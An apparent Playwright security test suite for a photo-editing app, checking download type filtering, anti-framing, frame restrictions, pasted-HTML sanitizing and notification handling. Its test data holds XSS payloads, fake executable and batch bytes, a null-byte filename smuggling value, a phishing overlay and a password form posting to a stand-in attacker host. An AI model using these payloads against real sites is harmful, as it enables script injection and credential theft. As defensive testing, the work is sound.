import assert from 'node:assert/strict';
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import { describe, test } from 'node:test';

import type { Download, Page, Worker } from 'playwright-core';
import sharp from 'sharp';

import { editorPage } from '../src/components/RichEditor/editorPage';

import {
  button,
  type Customer,
  dev,
  logOut,
  navigate,
  newCustomer,
  openApp,
  postFrameTask,
  scene,
  signIn,
  signInThroughSplash,
} from './support/app';
import { APP_URL, SERVICE_URL, phoneSession } from './support/browser';

const phone = phoneSession();

async function api(customer: Customer, method: string, path: string): Promise<unknown> {
  const response = await fetch(new URL(`api/${path}`, SERVICE_URL), {
    method,
    headers: { Accept: 'application/json', Authorization: customer.token },
  });
  const body = (await response.json()) as { data?: unknown };
  if (!response.ok)
    throw new Error(`${method} ${path}: ${response.status} ${JSON.stringify(body)}`);
  return body.data;
}

const jpeg = (r: number) =>
  sharp({ create: { width: 120, height: 90, channels: 3, background: { r, g: 140, b: 158 } } })
    .jpeg()
    .toBuffer();

/** A task of the customer's, straight through the service; gives its id. */
async function submitTask(customer: Customer): Promise<number> {
  await dev(`customers/${encodeURIComponent(customer.email)}/credits`, { frame_credit: 1 });
  const form = new FormData();
  form.append('frame_task[notes]', '<p>Brighter please</p>');
  for (const [field, red] of [
    ['frame_task[original_photo]', 255],
    ['frame_task[marked_up_photo]', 200],
  ] as const) {
    form.append(field, new Blob([new Uint8Array(await jpeg(red))]), crypto.randomUUID());
  }
  return postFrameTask(customer, form);
}

/** A done and rated task whose edited photo the service names `name` and serves as `type`. */
async function photoServedAs(page: Page, name: string, type: string, body: Buffer): Promise<void> {
  const customer = await newCustomer();
  const id = await submitTask(customer);
  await dev(`tasks/${id}/review`, {});
  await api(customer, 'PUT', `frame_tasks/${id}/done`);
  const address = `uploads/attack/${name}`;
  await page.route(`**/api/frame_tasks/${id}`, async (route) => {
    const response = await route.fetch();
    const json = (await response.json()) as { data: Record<string, unknown> };
    const edited = json.data.edited_photos as Record<string, unknown>[];
    edited[edited.length - 1] = { image_url: address, thumb_image_url: address };
    json.data.rating = 5;
    await route.fulfill({ response, json });
  });
  await page.route(`**/uploads/attack/**`, (route) =>
    route.fulfill({ status: 200, headers: { 'Content-Type': type }, body }),
  );
  await signIn(page, customer);
  await navigate(page, 'push', 'home__detail_photo', { item: { id, status: 'done' } });
  await scene(page, 'home__detail_photo').getByRole('button', { name: 'Download' }).waitFor();
}

const NOT_A_PHOTO = 'This file is not a JPEG, PNG, WebP or HEIC photo, so it was not saved.';

describe('downloads save photos only', () => {
  // What the service named and served; the saved name's extension expected (null: nothing saved).
  const CASES: [string, string, Buffer | null, string | null][] = [
    [
      'photo.html',
      'text/html; charset=utf-8',
      Buffer.from('<script>alert(document.domain)</script>'),
      null,
    ],
    ['photo.exe', 'application/x-msdownload', Buffer.from('MZ\x90\x00\x03\x00'), null],
    [
      'photo.svg',
      'image/svg+xml',
      Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>'),
      null,
    ],
    [
      'e.jpg%00.bat',
      'application/x-msdos-program',
      Buffer.from('@echo off\r\nstart calc\r\n'),
      null,
    ],
    // The address's own extension is not what names the file: the type is.
    ['e.jpg%00.bat', 'image/jpeg', null, 'jpg'],
    ['photo.png', 'image/webp', null, 'webp'],
  ];

  for (const [name, type, attack, expected] of CASES) {
    test(`"${name}" served as ${type} is ${expected ? `saved as .${expected}` : 'refused'}`, async () => {
      const { page } = phone;
      await openApp(page);
      await photoServedAs(page, name, type, attack ?? (await jpeg(30)));
      const downloads: Download[] = [];
      page.on('download', (download) => downloads.push(download));
      await button(page, 'Download').click();
      const outcome = await Promise.race([
        page
          .getByText('Download Completed')
          .waitFor()
          .then(() => 'completed'),
        page
          .getByText(NOT_A_PHOTO)
          .waitFor()
          .then(() => 'refused'),
      ]);
      // The spinner is over: a download the click made has been asked for by now.
      await button(page, 'Download').waitFor();
      const saved = downloads.map((d) => d.suggestedFilename());
      console.log(`# download "${name}" as ${type}: ${outcome}, saved ${JSON.stringify(saved)}`);
      if (expected) {
        assert.equal(outcome, 'completed');
        assert.equal(saved.length, 1);
        assert.match(saved[0], new RegExp(`^varnelo-\\d{13}\\.${expected}$`));
      } else {
        assert.equal(outcome, 'refused');
        assert.deepEqual(saved, []);
      }
      assert.deepEqual(phone.errors, []);
    });
  }
});

/** A page of another origin on this machine (same site: only the port differs), serving `html`. */
async function otherOrigin(html: string): Promise<{ url: string; close: () => Promise<void> }> {
  const server = http.createServer((_request, response) => {
    response.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' }).end(html);
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as AddressInfo;
  return {
    url: `http://127.0.0.1:${port}/`,
    close: () => new Promise((resolve) => server.close(() => resolve())),
  };
}

describe('framing', () => {
  test('a page of another origin that frames the signed-in app gets an empty frame', async () => {
    const { page } = phone;
    await openApp(page);
    await signIn(page);
    const framer = await otherOrigin(
      `<!doctype html><p>Win a prize!</p><iframe id="app" src="${APP_URL}" width="390" height="700"></iframe>`,
    );
    try {
      const answered = page.waitForResponse(
        (r) => r.url() === APP_URL && r.frame() !== page.mainFrame(),
      );
      await page.goto(framer.url);
      await answered;
      await page.waitForLoadState('load');
      const frame = page.frames().find((f) => f !== page.mainFrame());
      assert.ok(frame, 'the iframe is there');
      // The browser refused the app inside the frame: an error page stands in for it.
      assert.notEqual(frame.url(), APP_URL);
      assert.equal(await frame.locator('[data-testid^="scene-"]').count(), 0);
    } finally {
      await framer.close();
    }
  });
});

describe('frames inside the app', () => {
  test('only the service and the payment provider the build names load in a frame; any other https page is refused', async () => {
    const { page, context } = phone;
    await openApp(page);
    await signIn(page);
    const reached: string[] = [];
    for (const origin of ['https://attacker.example.test', 'https://pay.example.test']) {
      await context.route(`${origin}/**`, (route) => {
        reached.push(new URL(route.request().url()).origin);
        return route.fulfill({ status: 200, contentType: 'text/html', body: '<h1>Pay here</h1>' });
      });
    }
    // As a pasted or injected frame would: straight into the signed-in page.
    const violations = await page.evaluate(async (service) => {
      const refused: string[] = [];
      document.addEventListener('securitypolicyviolation', (event) => {
        refused.push(`${event.violatedDirective} ${event.blockedURI}`);
      });
      const frames = [
        'https://attacker.example.test/overlay',
        'https://pay.example.test/checkout',
        `${service}payments/none`,
      ];
      await Promise.all(
        frames.map(
          (src) =>
            new Promise((resolve) => {
              const frame = document.createElement('iframe');
              frame.src = src;
              frame.onload = resolve;
              frame.onerror = resolve;
              document.body.appendChild(frame);
            }),
        ),
      );
      return refused;
    }, SERVICE_URL);
    assert.deepEqual(violations, ['frame-src https://attacker.example.test']);
    assert.deepEqual(reached, ['https://pay.example.test']);
  });

  test('the payment web view opens a page of an origin it may not frame in a new tab', async () => {
    const { page, context } = phone;
    await openApp(page);
    await signIn(page);
    await context.route('https://elsewhere.example.test/**', (route) =>
      route.fulfill({ status: 200, contentType: 'text/html', body: '<h1>Checkout</h1>' }),
    );
    const popup = context.waitForEvent('page');
    await navigate(page, 'push', 'root__webview', {
      uri: 'https://elsewhere.example.test/checkout?order=3',
      title: 'Payment Instructions',
    });
    assert.equal((await popup).url(), 'https://elsewhere.example.test/checkout?order=3');
    const view = scene(page, 'root__webview');
    await view.getByTestId('webview-outside').waitFor();
    await view.getByTestId('webview-loading').waitFor({ state: 'detached' });
    assert.equal(await view.locator('iframe').count(), 0);
    assert.deepEqual(phone.errors, []);
  });
});

const PASTED = [
  '<meta charset="utf-8"><p>Make it <b style="color:red" onclick="alert(1)">brighter</b></p>',
  '<iframe src="https://attacker.example.test/frame" width="300" height="200"></iframe>',
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Session expired, sign in</div>',
  '<form action="https://attacker.example.test/steal"><input name="password"></form>',
  '<img src="https://attacker.example.test/pixel.png" onerror="window.__events.push(1)">',
].join('');

/**
 * Copies `html` (and its text) on a page of another site and pastes it into
 * `page` with the keyboard, as a customer would.
 */
async function pasteHtml(page: Page, html: string): Promise<void> {
  const site = await otherOrigin('<!doctype html><p>Copy me</p>');
  const other = await phone.context.newPage();
  try {
    await phone.context.grantPermissions(['clipboard-read', 'clipboard-write'], {
      origin: new URL(site.url).origin,
    });
    await other.goto(site.url);
    await other.bringToFront();
    await other.evaluate(async (html) => {
      const text = new DOMParser().parseFromString(html, 'text/html').body.textContent ?? '';
      await navigator.clipboard.write([
        new ClipboardItem({
          'text/html': new Blob([html], { type: 'text/html' }),
          'text/plain': new Blob([text], { type: 'text/plain' }),
        }),
      ]);
    }, html);
  } finally {
    await other.close();
    await site.close();
  }
  await page.bringToFront();
  await page.keyboard.press('Control+V');
}

describe('pasting into the revision editor', () => {
  test('a frame, an overlay, a form and a picture pasted in stay out: only bold text reaches the service', async () => {
    const { page, context } = phone;
    const reached: string[] = [];
    await context.route('https://attacker.example.test/**', (route) => {
      reached.push(route.request().url());
      return route.fulfill({ status: 200, contentType: 'text/html', body: 'gotcha' });
    });
    await openApp(page);
    const customer = await newCustomer();
    const id = await submitTask(customer);
    await dev(`tasks/${id}/review`, {});
    await signIn(page, customer);
    await navigate(page, 'push', 'home__detail_photo', { item: { id, status: 'review' } });
    await button(page, 'Need Revision').click();
    const sheet = page.getByTestId('revision-dialog');
    await sheet.getByRole('textbox', { name: 'Revision' }).click();
    await pasteHtml(page, PASTED);
    await sheet.getByText('Session expired, sign in').waitFor();

    const editor = page.getByTestId('rich-editor');
    assert.deepEqual(
      await editor.evaluate((el) =>
        Array.from(el.querySelectorAll('*'))
          .filter((e) => e.attributes.length > 0)
          .map((e) => e.tagName),
      ),
      [],
    );
    assert.equal(await page.locator('iframe, form, img[onerror]').count(), 0);
    page.once('dialog', (dialog) => void dialog.accept());
    await sheet.getByRole('button', { name: 'SUBMIT' }).click();
    await sheet.waitFor({ state: 'detached' });
    await scene(page, 'home__detail_photo')
      .getByRole('button', { name: 'Done in 23 Hours' })
      .waitFor();
    const task = (await api(customer, 'GET', `frame_tasks/${id}`)) as { revision_message: string };
    // Only the toolbar's bare tags (Chromium may nest the pasted paragraphs in the empty one).
    const tags = task.revision_message.match(/<[^>]*>/g) ?? [];
    assert.deepEqual(
      tags.filter((tag) => !/^<\/?(div|b|i|u|ul|ol|li|h1|br)>$/.test(tag)),
      [],
    );
    assert.match(
      task.revision_message,
      /Make it <b>brighter<\/b><\/div><div>Session expired, sign in</,
    );
    assert.deepEqual(reached, []);
    assert.deepEqual(await page.evaluate(() => window.__events), []);
    assert.deepEqual(phone.errors, []);
  });

  test('the phone editor page takes nothing pasted in itself: it hands it to the app, which inserts the filtered markup', async () => {
    const { page, context } = phone;
    const reached: string[] = [];
    await context.route('https://attacker.example.test/**', (route) => {
      reached.push(route.request().url());
      return route.fulfill({ status: 200, contentType: 'text/html', body: 'gotcha' });
    });
    // The page as the phone's web view holds it, with the bridge it posts to.
    const address = 'http://127.0.0.1/editor-page';
    await page.route(address, (route) =>
      route.fulfill({ status: 200, contentType: 'text/html', body: editorPage('') }),
    );
    await page.addInitScript(() => {
      const posted: unknown[] = [];
      Object.assign(window, {
        __posted: posted,
        ReactNativeWebView: { postMessage: (m: string) => posted.push(JSON.parse(m)) },
      });
    });
    await page.goto(address);
    await page.locator('#ed').click();
    await pasteHtml(page, PASTED);
    await page.waitForFunction(() =>
      (window as unknown as { __posted: { type: string }[] }).__posted.some(
        (m) => m.type === 'paste',
      ),
    );
    const handed = await page.evaluate(
      () =>
        (window as unknown as { __posted: { type: string; html: string }[] }).__posted.find(
          (m) => m.type === 'paste',
        )?.html ?? '',
    );
    assert.match(handed, /<iframe/);
    assert.equal(await page.locator('#ed iframe, #ed form, #ed img').count(), 0);
    // The app answers with the filtered markup (RichEditor.native.test.tsx: what it answers).
    await page.evaluate(() =>
      (window as unknown as { __insert: (m: string) => void }).__insert(
        '<div>Make it <b>brighter</b></div>',
      ),
    );
    const ed = page.locator('#ed');
    assert.equal(await ed.locator('b').textContent(), 'brighter');
    assert.equal(await ed.locator('[style], iframe, form, img').count(), 0);
    assert.deepEqual(reached, []);
  });
});

declare global {
  interface Window {
    __seen: { title: string; data: Record<string, string> }[];
    __seenObjects: Notification[];
    __detailsOpened: string[];
  }
}

/** Keeps every notification the page shows, and counts the task details it opens. */
async function observeNotifications(page: Page): Promise<void> {
  await phone.context.grantPermissions(['notifications'], { origin: new URL(APP_URL).origin });
  await page.addInitScript(() => {
    window.__seen = [];
    window.__seenObjects = [];
    window.__detailsOpened = [];
    const RealNotification = window.Notification;
    class Observed extends RealNotification {
      constructor(title: string, options?: NotificationOptions) {
        super(title, options);
        window.__seen.push({ title, data: (options?.data ?? {}) as Record<string, string> });
        window.__seenObjects.push(this);
      }
    }
    window.Notification = Observed as typeof Notification;
  });
}

async function countOpenings(page: Page): Promise<void> {
  await page.evaluate(() => {
    const nav = window.__varnelo.navigation;
    const push = nav.push;
    nav.push = (...args: unknown[]) => {
      if (args[0] === 'home__detail_photo')
        window.__detailsOpened.push(String((args[1] as { item: { id: number } }).item.id));
      push(...args);
    };
  });
}

describe('notifications and who is signed in', () => {
  test("a notification clicked after its customer signed out opens nothing for the next one, and another customer's task reads as not on the account", async () => {
    const { page } = phone;
    await observeNotifications(page);
    await openApp(page);
    await countOpenings(page);
    const first = await newCustomer();
    await signInThroughSplash(page, first);
    const id = await submitTask(first);
    await dev(`tasks/${id}/review`, {});
    await page.waitForFunction((id) => window.__seen.some((n) => n.data.id === String(id)), id, {
      timeout: 15000,
    });

    await navigate(page, 'push', 'profile');
    await logOut(page);
    // Still in the tray, clicked by whoever uses the browser next.
    await page.evaluate(() => window.__seenObjects[0].dispatchEvent(new Event('click')));
    await page.waitForTimeout(300);
    assert.equal(await scene(page, 'auth__onboard').count(), 1);

    const second = await newCustomer();
    await signInThroughSplash(page, second);
    await page.waitForTimeout(500);
    assert.deepEqual(await page.evaluate(() => window.__detailsOpened), []);
    assert.equal(await scene(page, 'home__detail_photo').count(), 0);

    // However the first customer's task id reaches the detail, the service's answer is checked.
    await navigate(page, 'push', 'home__detail_photo', { item: { id, status: 'review' } });
    const alert = page.getByRole('alertdialog');
    await alert.getByText('This task is not on your account').waitFor();
    await alert.getByRole('button', { name: 'OK', exact: true }).click();
    await alert.waitFor({ state: 'detached' });
    assert.deepEqual(phone.errors, []);
  });
});

/** Chrome for Android: the page may not construct a notification, only its service worker may show one. */
async function notificationsOnlyThroughTheWorker(): Promise<void> {
  await phone.context.grantPermissions(['notifications'], { origin: new URL(APP_URL).origin });
  await phone.context.addInitScript(() => {
    const Real = window.Notification;
    function Refused(): never {
      throw new TypeError(
        "Failed to construct 'Notification': Illegal constructor. Use ServiceWorkerRegistration.showNotification() instead.",
      );
    }
    Object.defineProperty(Refused, 'permission', { get: () => Real.permission });
    Refused.requestPermission = Real.requestPermission.bind(Real);
    window.Notification = Refused as unknown as typeof Notification;
  });
}

/** The app's service worker, once it runs. */
async function appWorker(page: Page): Promise<Worker> {
  await page.evaluate(() => navigator.serviceWorker.ready.then(() => undefined));
  const [worker] = phone.context.serviceWorkers();
  assert.ok(worker, 'the service worker runs');
  return worker;
}

/** What the tests use of the service worker's global scope (the DOM types have no worker's). */
interface WorkerScope {
  registration: ServiceWorkerRegistration;
  dispatchEvent(event: Event): boolean;
  ExtendableEvent: { prototype: { waitUntil: (promise: Promise<unknown>) => void } };
  NotificationEvent: new (type: string, init: { notification: Notification }) => Event;
}

/** The tags of the notifications the worker shows for `taskId`. */
async function workerNotifications(worker: Worker, taskId: number): Promise<string[]> {
  return worker.evaluate(
    async (id) =>
      (await (globalThis as unknown as WorkerScope).registration.getNotifications())
        .filter((n: Notification) => (n.data as Record<string, string>)?.id === String(id))
        .map((n: Notification) => n.tag),
    taskId,
  );
}

/**
 * Taps the notification: no test can tap a real one, so the tap is dispatched in the worker,
 * where only the browser's own events may extend the worker's life.
 */
async function tapInWorker(worker: Worker, tag: string): Promise<void> {
  await worker.evaluate(async (tag) => {
    const scope = globalThis as unknown as WorkerScope;
    scope.ExtendableEvent.prototype.waitUntil = () => undefined;
    const [notification] = await scope.registration.getNotifications({ tag });
    scope.dispatchEvent(new scope.NotificationEvent('notificationclick', { notification }));
  }, tag);
}

async function reviewShownByWorker(
  worker: Worker,
  who: Customer,
): Promise<{ id: number; tag: string }> {
  const id = await submitTask(who);
  await dev(`tasks/${id}/review`, {});
  const deadline = Date.now() + 15000;
  let tags: string[] = [];
  while (tags.length === 0 && Date.now() < deadline) {
    tags = await workerNotifications(worker, id);
    if (tags.length === 0) await new Promise((resolve) => setTimeout(resolve, 100));
  }
  assert.equal(tags.length, 1, `one notification for task ${id}`);
  return { id, tag: tags[0] };
}

describe('a tap on a notification the service worker shows', () => {
  test('opens the task in the open app, and in the app that starts after the tap when none was open', async () => {
    await notificationsOnlyThroughTheWorker();
    const { page, context } = phone;
    await openApp(page);
    const worker = await appWorker(page);
    const who = await newCustomer();
    await signInThroughSplash(page, who);

    // The app is open: the tap is handed to it.
    const first = await reviewShownByWorker(worker, who);
    await tapInWorker(worker, first.tag);
    const detail = scene(page, 'home__detail_photo');
    await detail.getByLabel('Review, current status').first().waitFor({ timeout: 15000 });
    await page.waitForFunction((id) => {
      const shown = window.__varnelo.stores as unknown as { productInfoStore: { id: unknown } };
      return shown.productInfoStore.id === id;
    }, first.id);
    assert.deepEqual(await workerNotifications(worker, first.id), [], 'the tapped one is gone');

    // No window is open: the worker keeps the tap for the app that starts next.
    const second = await reviewShownByWorker(worker, who);
    await page.close();
    await tapInWorker(worker, second.tag);
    const next = await context.newPage();
    await next.goto(APP_URL);
    await scene(next, 'home__detail_photo').getByLabel('Review, current status').first().waitFor({
      timeout: 20000,
    });
    await next.waitForFunction((id) => {
      const shown = window.__varnelo.stores as unknown as { productInfoStore: { id: unknown } };
      return shown.productInfoStore.id === id;
    }, second.id);
  });
});

/** An order as the ordering screens leave it: a photo, its marked-up copy and a note. */
async function composeOrder(page: Page): Promise<void> {
  await page.evaluate(async () => {
    const jpeg = async (colour: string) => {
      const canvas = document.createElement('canvas');
      canvas.width = 240;
      canvas.height = 180;
      const g = canvas.getContext('2d')!;
      g.fillStyle = colour;
      g.fillRect(0, 0, 240, 180);
      return new Promise<Blob>((resolve) => canvas.toBlob((b) => resolve(b!), 'image/jpeg', 0.9));
    };
    const hook = window.__varnelo as unknown as {
      services: { localFiles: { importFile(blob: Blob, type: string): Promise<string> } };
      stores: { productStore: { current: Record<string, (value: unknown) => void> } };
    };
    const files = hook.services.localFiles;
    const current = hook.stores.productStore.current;
    current.setImage(await files.importFile(await jpeg('#ff8c9e'), 'image/jpeg'));
    current.setImageMarkup(await files.importFile(await jpeg('#5b9bd5'), 'image/jpeg'));
    current.setNote('<p>Brighten the sky, please</p>');
  });
}

async function submitAnOrder(page: Page): Promise<void> {
  await composeOrder(page);
  await navigate(page, 'push', 'main__review_image');
  await scene(page, 'main__review_image').getByRole('button', { name: 'Submit to Editor' }).click();
  await scene(page, 'home__page').waitFor({ timeout: 15000 });
}

declare global {
  interface Window {
    /** For each time the page asked for the notification permission: whether a tap was behind it. */
    __asked: boolean[];
    /** What the customer answers the next question with. */
    __answer: NotificationPermission;
  }
}

describe('the notification permission', () => {
  test('is never asked at start-up, but from the first Submit tap, and again from the profile while the browser allows', async () => {
    const { page } = phone;
    // The browser's question, answered as the test says; the page cannot tell it from the real one.
    await page.addInitScript(() => {
      window.__asked = [];
      window.__answer = 'default';
      let permission: NotificationPermission = 'default';
      Object.defineProperty(window.Notification, 'permission', {
        configurable: true,
        get: () => permission,
      });
      window.Notification.requestPermission = async () => {
        window.__asked.push(navigator.userActivation.isActive);
        permission = window.__answer;
        return permission;
      };
    });
    await openApp(page);
    const who = await newCustomer();
    await dev(`customers/${encodeURIComponent(who.email)}/credits`, { frame_credit: 2 });
    await signInThroughSplash(page, who);
    assert.deepEqual(await page.evaluate(() => window.__asked), [], 'the splash asks nothing');

    // Dismissed at the first submission; the second one does not ask again.
    await submitAnOrder(page);
    assert.deepEqual(await page.evaluate(() => window.__asked), [true]);
    await submitAnOrder(page);
    assert.deepEqual(await page.evaluate(() => window.__asked), [true]);

    // The profile asks again, as the browser still lets the customer answer; then it is refused.
    await navigate(page, 'push', 'profile');
    const row = scene(page, 'profile__user').getByTestId('profile-notifications');
    await page.evaluate(() => (window.__answer = 'denied'));
    await row.getByRole('button', { name: 'Turn on notifications' }).click();
    await row.getByText(/blocked for this site/).waitFor();
    assert.deepEqual(await page.evaluate(() => window.__asked), [true, true]);
    assert.equal(await row.getByRole('button').count(), 0);
    assert.deepEqual(phone.errors, []);
  });
});
